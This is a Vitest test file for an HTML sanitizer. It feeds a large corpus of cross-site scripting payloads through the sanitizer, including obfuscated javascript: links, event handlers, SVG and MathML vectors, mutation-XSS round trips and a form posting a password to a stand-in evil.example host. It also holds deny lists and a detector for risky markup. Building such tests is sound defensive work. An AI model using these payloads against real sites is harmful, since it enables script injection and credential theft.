// @vitest-environment jsdom
// jsdom parses HTML as browsers do; happy-dom's parser lets math, style and form elements through the library, so a
// corpus judged there would judge happy-dom.
import { describe, expect, it } from 'vitest'
import { sanitizeHtml, sanitizeNoticeHtml } from './sanitize'

// Elements that run, load, submit, restyle or switch the parser into another mode.
const RISKY_ELEMENTS = new Set([
  'script',
  'style',
  'link',
  'meta',
  'base',
  'iframe',
  'frame',
  'frameset',
  'object',
  'embed',
  'applet',
  'form',
  'input',
  'button',
  'textarea',
  'select',
  'option',
  'isindex',
  'svg',
  'math',
  'template',
  'noscript',
  'noembed',
  'noframes',
  'xmp',
  'plaintext',
  'title',
  'foreignobject',
  'animate',
  'set',
  'handler',
])
/**
 * Attributes that count as a danger by name, whatever their value. `href` and `src` are missing
 * here because `dangersIn` judges them by the scheme of their value, and event handlers because it
 * matches them by their `on` prefix. Names are in lower case, as the lookup lowers the attribute's
 * name first.
 */
const RISKY_ATTRIBUTES = new Set([
  'style',
  'srcdoc',
  'action',
  'formaction',
  'xlink:href',
  'xmlns',
  'is',
  'srcset',
])

/** Browsers drop these from a URL before reading its scheme. */
const urlScheme = (value: string) =>
  /^([a-z][a-z0-9+.-]*):/i.exec(value.replace(/[\p{Cc} ]/gu, ''))?.[1] ?? ''

/** What in `html`, parsed as a page would parse it, could run or leave the page. */
function dangersIn(html: string): string[] {
  // The content of a template belongs to a separate, inert document, so while the result is
  // examined its pictures do not load and its handlers do not run.
  const box = document.createElement('template')
  box.innerHTML = html
  const found: string[] = []
  // The selector does not descend into the content of a nested template, but `template` is itself
  // in `RISKY_ELEMENTS`, so such a nest is still reported.
  for (const el of box.content.querySelectorAll('*')) {
    // Elements in the SVG namespace can keep capitals in their local name: `foreignObject` has to
    // be lowered to match the entry `foreignobject`.
    const name = el.localName.toLowerCase()
    // The namespace test catches SVG and MathML elements that the set does not name, such as
    // `circle` or `mi`.
    if (RISKY_ELEMENTS.has(name) || el.namespaceURI !== 'http://www.w3.org/1999/xhtml')
      found.push(`<${name}>`)
    // Each attribute is put through the scheme test, not just those that hold addresses, so a
    // `title` that starts with `javascript:` would be reported as well.
    for (const { name: attribute, value } of el.attributes) {
      // The scheme comes back as it was written, hence the lowering. For "JaVaScRiPt:alert(1)" the
      // result is "javascript"; a tab inside the word is removed before matching; a relative
      // address such as "/x" gives the empty text and matches none of the schemes below.
      const scheme = urlScheme(value).toLowerCase()
      // The prefix test covers every handler name without a list, `onerror` as well as `ontoggle`.
      // An attribute can be reported twice, here for its name and below for its value, which does
      // no harm because the tests expect an empty list.
      if (/^on/i.test(attribute) || RISKY_ATTRIBUTES.has(attribute.toLowerCase()))
        found.push(`${name}[${attribute}]`)
      // A picture may be inline data; nothing else may, and no value may be script.
      if (
        scheme === 'javascript' ||
        scheme === 'vbscript' ||
        (scheme === 'data' && !(name === 'img' && attribute === 'src'))
      )
        found.push(`${name}[${attribute}=${value}]`)
    }
  }
  // An empty list means that nothing was found. The entries are texts such as `img[onerror]`, so a
  // failed comparison shows at once which element or attribute came through.
  return found
}

/** The dangers of the output as shown, and as shown again after one more round through the parser. */
function dangersAfter(html: string): string[] {
  // Parsing and writing out again can change markup: text that sat inside an attribute or a
  // comment the first time may become an element the second time. This template makes that extra
  // round.
  const once = document.createElement('template')
  once.innerHTML = html
  // The first half judges the output itself, the second half what the parser wrote back from it. A
  // danger present in both rounds is listed twice.
  return [...dangersIn(html), ...dangersIn(once.innerHTML)]
}

// Both functions must pass the same rows with the same expected remains, although the notice rules
// allow more tags and attributes. A row added here therefore has to hold for the two of them; what
// differs between them belongs in the block for notices below.
describe.each([
  ['sanitizeHtml', sanitizeHtml],
  ['sanitizeNoticeHtml', sanitizeNoticeHtml],
])('%s against hostile server HTML', (_name, sanitize) => {
  // Each row holds a title, the input and a fragment that must survive. An empty fragment is
  // contained in any text, so such a row demands nothing of what is kept and rests on the search
  // for dangers alone. Where the fragment is a bare `ok`, the tags around it may stay or go.
  it.each([
    // Script elements
    ['a script element', '<p>ok</p><script>alert(1)</script>', '<p>ok</p>'],
    ['an upper-case script with a source', '<SCRIPT SRC=//evil.example/x.js></SCRIPT><b>ok</b>', '<b>ok</b>'],
    ['a script split by a nested tag', '<scr<script>ipt>alert(1)</scr</script>ipt>', ''],
    ['a script inside a table', '<table><tr><td>ok<script>alert(1)</script></td></tr></table>', 'ok'],
    // Event handler attributes
    ['an image with onerror', '<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
    ['onerror without quotes and slashes for spaces', '<img/src=x.png/onerror=alert(1)>', ''],
    ['a mixed-case handler', '<p OnClick="alert(1)">ok</p>', '<p>ok</p>'],
    ['a link with onmouseover', '<a href="/x" onmouseover="alert(1)">ok</a>', '<a href="/x">ok</a>'],
    ['a body with onload', '<body onload="alert(1)"><p>ok</p></body>', '<p>ok</p>'],
    ['details with ontoggle', '<details open ontoggle="alert(1)"><summary>ok</summary></details>', 'ok'],
    [
      'an image with onload and a data source',
      '<img src="data:image/gif;base64,R0lGOD" onload="alert(1)">',
      '',
    ],
    // Link and picture addresses
    ['a javascript: link', '<a href="javascript:alert(1)">ok</a>', 'ok'],
    ['a mixed-case scheme', '<a href="JaVaScRiPt:alert(1)">ok</a>', 'ok'],
    ['a scheme after spaces', '<a href="   javascript:alert(1)">ok</a>', 'ok'],
    ['a tab inside the scheme', '<a href="java\tscript:alert(1)">ok</a>', 'ok'],
    ['a new line inside the scheme', '<a href="java\nscript:alert(1)">ok</a>', 'ok'],
    [
      'an entity-encoded scheme',
      '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;:alert(1)">ok</a>',
      'ok',
    ],
    [
      'hex entities without semicolons',
      '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74:alert(1)">ok</a>',
      'ok',
    ],
    ['an encoded tab in the scheme', '<a href="java&#x09;script:alert(1)">ok</a>', 'ok'],
    ['a named colon entity', '<a href="javascript&colon;alert(1)">ok</a>', 'ok'],
    ['a vbscript: link', '<a href="vbscript:msgbox(1)">ok</a>', 'ok'],
    ['a data: page as a link', '<a href="data:text/html,<script>alert(1)</script>">ok</a>', 'ok'],
    [
      'a base64 data: page as a link',
      '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">ok</a>',
      'ok',
    ],
    ['a javascript: picture', '<img src="javascript:alert(1)">', ''],
    ['a picture set with a javascript: entry', '<img srcset="javascript:alert(1) 1x" src="x.png">', ''],
    // SVG and MathML
    ['an SVG with onload', '<svg onload="alert(1)"><circle r="1"></circle></svg>ok', 'ok'],
    ['a script inside SVG', '<svg><script>alert(1)</script></svg>ok', 'ok'],
    [
      'an SVG link to javascript:',
      '<svg><a xlink:href="javascript:alert(1)"><text y="20">ok</text></a></svg>',
      '',
    ],
    [
      'an SVG animation that sets a link',
      '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text>ok</text></a></svg>',
      '',
    ],
    ['an SVG set that writes a handler', '<svg><set attributeName="onmouseover" to="alert(1)"/></svg>', ''],
    [
      'a frame inside foreignObject',
      '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject></svg>',
      '',
    ],
    [
      'a MathML action link',
      '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">ok</maction></math>',
      '',
    ],
    ['a MathML link', '<math href="javascript:alert(1)"><mi>ok</mi></math>', ''],
    // Styles
    ['a style element', '<style>body{background:url("javascript:alert(1)")}</style><p>ok</p>', '<p>ok</p>'],
    ['a style import', '<style>@import "//evil.example/x.css";</style><p>ok</p>', '<p>ok</p>'],
    [
      'a style attribute with url(javascript:)',
      '<p style="background:url(javascript:alert(1))">ok</p>',
      '<p>ok</p>',
    ],
    [
      'a style attribute with expression()',
      '<div style="width: expression(alert(1))">ok</div>',
      '<div>ok</div>',
    ],
    ['a covering style attribute', '<p style="position:fixed;inset:0;z-index:9">ok</p>', '<p>ok</p>'],
    ['a style sheet link', '<link rel="stylesheet" href="//evil.example/x.css"><p>ok</p>', '<p>ok</p>'],
    // Frames, objects, forms and page-wide elements
    ['an iframe', '<iframe src="//evil.example/"></iframe><p>ok</p>', '<p>ok</p>'],
    ['an iframe with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe><p>ok</p>', '<p>ok</p>'],
    ['a frameset', '<frameset><frame src="javascript:alert(1)"></frameset>', ''],
    ['an object', '<object data="javascript:alert(1)"></object><p>ok</p>', '<p>ok</p>'],
    ['an embed', '<embed src="//evil.example/x.swf"><p>ok</p>', '<p>ok</p>'],
    [
      'a form that posts away',
      '<form action="//evil.example/steal"><input name="password"><button>ok</button></form>',
      'ok',
    ],
    ['a button with formaction', '<button formaction="javascript:alert(1)">ok</button>', 'ok'],
    ['an input with autofocus and onfocus', '<input autofocus onfocus="alert(1)">', ''],
    ['a base element', '<base href="//evil.example/"><a href="/x">ok</a>', '<a href="/x">ok</a>'],
    [
      'a meta refresh',
      '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><p>ok</p>',
      '<p>ok</p>',
    ],
    // Parser round trips (mutation XSS)
    [
      'a title that closes noscript',
      '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
      '',
    ],
    [
      'a comment in a MathML style',
      '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=alert(1)&gt;">',
      '',
    ],
    [
      'nested forms through MathML',
      '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
      '',
    ],
    ['an SVG style that closes early', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">', ''],
    [
      'a textarea inside MathML and SVG',
      '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>">',
      '',
    ],
    ['a title that closes xmp', '<xmp><img title="</xmp><img src=x onerror=alert(1)>"></xmp>', ''],
    [
      'a title that closes textarea',
      '<textarea><img title="</textarea><img src=x onerror=alert(1)>"></textarea>',
      '',
    ],
    ['a template holding an image', '<template><img src=x onerror=alert(1)></template>', ''],
    ['CDATA inside SVG', '<svg><![CDATA[><img src=x onerror=alert(1)>]]></svg>', ''],
    ['a comment that ends early', '<!--><img src=x onerror=alert(1)>-->', ''],
    [
      'a select that hides a style',
      '<select><template><style><!--</style><a rel="--></template></select><img src onerror=alert(1)>">',
      '',
    ],
    // Names that shadow the document's own properties
    [
      'a picture named like a document method',
      '<img name="getElementById" src="x.png"><form id="attributes"></form>',
      '',
    ],
    ['a data attribute with script', '<p data-href="javascript:alert(1)">ok</p>', '<p>ok</p>'],
  ])('should leave nothing that runs from %s', (_, html, kept) => {
    // The raw output is used for both checks, so the fragments in the rows have to be written as
    // the sanitizer serializes them, for example `<p>ok</p>` for a paragraph that lost its
    // `OnClick`.
    const out = sanitize(html)
    expect(dangersAfter(out)).toEqual([])
    // Without this check a function that returned the empty text for every input would pass, since
    // an empty text holds no dangers.
    expect(out).toContain(kept)
  })
})

// These rows cover what the notice rules add: videos, `class`, `data-type` and `data-id` are kept,
// while addresses are held to http(s) or relative ones.
describe('sanitizeNoticeHtml', () => {
  // A refused address costs the element its attribute, not its place: the `mailto:` link comes out
  // as `<a>ok</a>`. In the first video row `controls` turns into `controls=""`, because an
  // attribute without a value is serialized with an empty one.
  it.each([
    [
      'a jump link with its marks',
      '<a class="message-jump" data-type="1" data-id="37" href="#/x">培训</a>',
      '<a class="message-jump" data-type="1" data-id="37" href="#/x">培训</a>',
    ],
    [
      'a span as a jump link',
      '<span class="message-jump" data-type="9" data-id="81">成绩</span>',
      'data-id="81"',
    ],
    [
      'a video with its sources',
      '<video controls poster="/static/p.png"><source src="https://media.example.org/a.mp4" type="video/mp4"></video>',
      '<video controls="" poster="/static/p.png"><source src="https://media.example.org/a.mp4" type="video/mp4"></video>',
    ],
    ['other data attributes', '<p data-href="/x" data-role="y">ok</p>', '<p>ok</p>'],
    ['a mailto: link', '<a href="mailto:a@example.com">ok</a>', '<a>ok</a>'],
    ['an intent: link', '<a href="intent://scan#Intent;end">ok</a>', '<a>ok</a>'],
    ['a file: picture', '<img src="file:///etc/passwd">', '<img>'],
    ['a data: poster', '<video poster="data:image/png;base64,AA"></video>', '<video></video>'],
    ['a javascript: video source', '<video><source src=" java\tscript:alert(1)"></video>', '<source>'],
    ['a relative picture', '<img src="/static/a.png">', '<img src="/static/a.png">'],
  ])('should keep what is safe of %s', (_, html, kept) => {
    // A fragment is enough here, yet the closing bracket matters: finding `<source>` or `<img>`
    // with nothing after the name proves that its `src` was removed.
    expect(sanitizeNoticeHtml(html)).toContain(kept)
  })

  // Values of another type are turned away before the library sees them, so the number 5 gives the
  // empty text and not "5".
  it('should give nothing for a text that is no text', () => {
    expect([sanitizeNoticeHtml(undefined), sanitizeNoticeHtml({ a: 1 }), sanitizeNoticeHtml(5)]).toEqual([
      '',
      '',
      '',
    ])
  })
})
